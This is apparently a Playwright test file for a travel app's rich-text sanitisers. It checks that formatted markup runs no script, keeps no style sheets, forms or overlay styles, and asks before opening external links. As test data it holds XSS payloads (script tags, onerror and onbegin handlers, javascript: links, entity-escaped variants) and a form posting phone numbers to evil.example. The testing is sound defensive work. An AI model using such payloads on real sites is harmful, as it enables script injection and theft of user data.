/*
 * Passes ordinary and hostile markup through the app's rich text formatters inside a real page and
 * judges the resulting DOM, not the returned string. The first test checks that nothing in the
 * markup can run, the second that it can neither disturb the layout nor leave the app unasked. The
 * formatters are reached through a handle on the window, so the app is opened first.
 */
import { test, expect } from './support/fixtures'

/**
 * The formatters by name. The loose signature means the compiler checks neither the names nor the
 * arguments used below.
 */
type Format = Record<string, (...args: unknown[]) => string>

/**
 * Each snippet writes its own number to window.__ran, so a failure shows which one ran last. Some
 * are written with escaped brackets, because text that is decoded into markup would turn them into
 * live tags after a filter that looked only at the raw text.
 */
const HOSTILE = [
  '&lt;script&gt;window.__ran=1&lt;/script&gt;',
  '<script>window.__ran=2</script>',
  '<img src="x.png" onerror="window.__ran=3">',
  '&lt;img src=x onerror=window.__ran=4&gt;',
  '<a href="javascript:window.__ran=5">a</a>',
  '&lt;a href="JaVaScRiPt:window.__ran=6"&gt;b&lt;/a&gt;',
  '&lt;iframe src="javascript:window.__ran=7"&gt;&lt;/iframe&gt;',
  '<svg><animate onbegin="window.__ran=8" attributeName="x"/></svg>',
].join('')

test('server rich text reaches the page with its markup and without anything that runs', async ({ page, app }) => {
  await app.open('/')
  const result = await page.evaluate(async (hostile) => {
    const f = await (window as unknown as { __rkt: { common(): Promise<Format> } }).__rkt.common()
    const host = document.createElement('div')
    document.body.appendChild(host)
    const outputs = [
      f.formatRichText(`<p style="width:750px;">押金 &lt; 5000元</p><img width="640" src="/a.png">${hostile}`),
      f.formatCampRichText(`&lt;p&gt;营地&lt;/p&gt;<img src="/p/1.png">${hostile}`, 'https', 'rent'),
    ]
    const seen = []
    for (const html of outputs) {
      host.innerHTML = html
      // Image errors and frame loads arrive after innerHTML has been set, so they get a moment to
      // fire before the DOM is read and the next output replaces it.
      await new Promise((r) => setTimeout(r, 50))
      const attrs = Array.from(host.querySelectorAll('*')).flatMap((e) => Array.from(e.attributes).map((a) => `${a.name}=${a.value}`))
      // A script inserted through innerHTML does not run by itself, so __ran alone would not
      // reveal one that was kept. Scripts and frames are therefore counted as well.
      seen.push({
        text: host.querySelector('p')?.textContent,
        pStyle: host.querySelector('p')?.getAttribute('style') ?? null,
        img: host.querySelector('img')?.getAttribute('style'),
        imgSrc: host.querySelector('img')?.getAttribute('src'),
        dangerous: attrs.filter((a) => /^on/i.test(a) || /javascript:/i.test(a)),
        scripts: host.querySelectorAll('script, iframe').length,
      })
    }
    host.click()
    // A javascript: address runs only on a click. The host holds the second output by now; the
    // first one's links are covered by the attribute scan above.
    host.querySelectorAll('a').forEach((a) => a.click())
    return { seen, ran: (window as unknown as { __ran?: number }).__ran ?? null }
  }, HOSTILE)

  expect(result.ran).toBeNull()
  const [rich, camp] = result.seen
  // The fixed sizes give way to fluid ones: "width:750px;" on the paragraph becomes
  // "max-width:100%;", and the image gets a style of its own.
  expect(rich).toMatchObject({
    text: '押金 < 5000元',
    pStyle: 'max-width:100%;',
    img: 'max-width:100%;height:auto;display:inline-block;margin:5px auto;border-radius:5px;',
    imgSrc: '/a.png',
    dangerous: [],
    scripts: 0,
  })
  expect(camp).toMatchObject({ text: '营地', img: 'max-width:100%;border-radius:8px;', dangerous: [], scripts: 0 })
  // The relative "/p/1.png" gains the given scheme and a host. The pattern leaves open which host
  // that is.
  expect(camp.imgSrc).toMatch(/^https:\/\/[^/]+\/p\/1\.png$/)
})

test('rich text keeps no style sheet, form, class or placing style, and another site opens only after the customer agreed', async ({ page, app, context }) => {
  await app.open('/')
  const seen = await page.evaluate(async () => {
    const f = await (window as unknown as { __rkt: { common(): Promise<Format> } }).__rkt.common()
    const host = document.createElement('div')
    host.id = 'rich-host'
    document.body.appendChild(host)
    host.innerHTML = f.formatRichText(
      [
        '<style>body{display:none}</style>',
        '<form action="https://evil.example/collect"><input name="phone"><button>提交</button></form>',
        '<p class="rkt-footer-bar" id="app" style="position:fixed;top:0;left:0;z-index:9999;color:red;margin-top:-200px">浮层</p>',
        '<a href="https://partner.example/activity">活动详情</a>',
      ].join(''),
    )
    const p = host.querySelector('p')
    return {
      forbidden: host.querySelectorAll('style, form, input, button, textarea, select').length,
      pClass: p?.getAttribute('class') ?? null,
      pId: p?.getAttribute('id') ?? null,
      pStyle: p?.getAttribute('style') ?? null,
      bodyShown: getComputedStyle(document.body).display !== 'none',
      link: host.querySelector('a')?.outerHTML ?? '',
    }
  })
  // Of the paragraph's six declarations only the colour survives. Position, offsets, layer and the
  // negative margin could lay it over the app's own controls, and a kept class or id could pick up
  // the app's styles.
  expect(seen).toMatchObject({ forbidden: 0, pClass: null, pId: null, pStyle: 'color:red;', bodyShown: true })
  expect(seen.link).toContain('data-rich-link')

  const opened: string[] = []
  // Registered before the click, so that a tab opened straight away is recorded too.
  context.on('page', (p) => opened.push(p.url()))
  await page.locator('#rich-host a').click()
  const dialog = page.locator('.rkt-modal:visible')
  await expect(dialog).toContainText('即将离开芮柯途房车，打开外部网页 partner.example，是否继续？')
  await dialog.getByRole('button', { name: '取消' }).click()
  await expect(dialog).toHaveCount(0)
  // A tab could open with a delay, and the empty list means something only after waiting for it.
  // The address check below covers leaving within the same tab.
  await page.waitForTimeout(200)
  expect(opened).toEqual([])
  await expect(page).toHaveURL(/\/pages\/index\/index$/)
})
